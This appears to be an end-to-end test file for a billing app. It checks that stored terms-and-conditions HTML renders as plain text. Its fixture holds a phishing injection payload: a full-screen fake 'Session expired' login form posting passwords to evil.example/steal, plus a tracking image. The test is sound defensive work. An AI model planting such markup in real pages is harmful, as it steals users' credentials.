import { describe, expect, it } from 'vitest';
import { openApp } from './support/app';
import { choose, openNewBill } from './support/bills';

// A stored term that tries to pass for the app: a full-screen "Session expired" box with a
// password form posting elsewhere, and a picture from another host.
const HOSTILE_TERM =
  '<p>Fees once paid are <b>not refundable</b>.</p>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="alert">' +
  'Session expired' +
  '<form action="https://evil.example/steal" method="post">' +
  '<input name="password" type="password" placeholder="Password"><button>Log in again</button>' +
  '</form></div>' +
  '<img src="https://evil.example/pixel.png" alt="tracker">';

describe('server HTML', { timeout: 60_000 }, () => {
  it('a stored term with a form, a positioned box and an outside image renders as its text', async () => {
    const app = await openApp();
    const { details } = await openNewBill(app);
    await app.page.evaluate((tandc) => {
      const term = window.__fakeCrm?.db.bills.terms[0];
      if (!term) throw new Error('no sample term');
      term.tandc = tandc;
    }, HOSTILE_TERM);
    await choose(details, 'Type', 'Gym Membership');
    await choose(details, 'Package', 'Gold Monthly (INR 2500.0)');
    const card = details.getByLabel('Member card');
    await expect.poll(() => card.getByLabel('Amount Paid*').inputValue()).toBe('3000.00');
    await card.getByText('ADD PAYMENT').click();
    await details.getByText('SUBMIT').click();
    const split = await app.waitForScreen('bill-split');
    await split.getByText('Terms and Conditions').click();
    const sheet = app.page.getByRole('dialog', { name: 'Terms and Conditions' });
    await sheet.getByText('not refundable').waitFor();
    await sheet.getByText(/Session expired/).waitFor();
    const term = sheet.getByTestId('bill-term-text').first();
    expect(await term.locator('form, input, button, img, [style], [class]').count()).toBe(0);
    expect(await term.textContent()).toBe(
      'Fees once paid are not refundable.Session expiredLog in again',
    );
    // Nothing of it covers the screen: the sheet's own buttons still take a tap.
    const fixed = await sheet.evaluate((root) =>
      Array.from(root.querySelectorAll('[data-testid="bill-term-text"] *')).some(
        (node) => getComputedStyle(node).position === 'fixed',
      ),
    );
    expect(fixed).toBe(false);
    expect(app.errors).toEqual([]);
  });
});
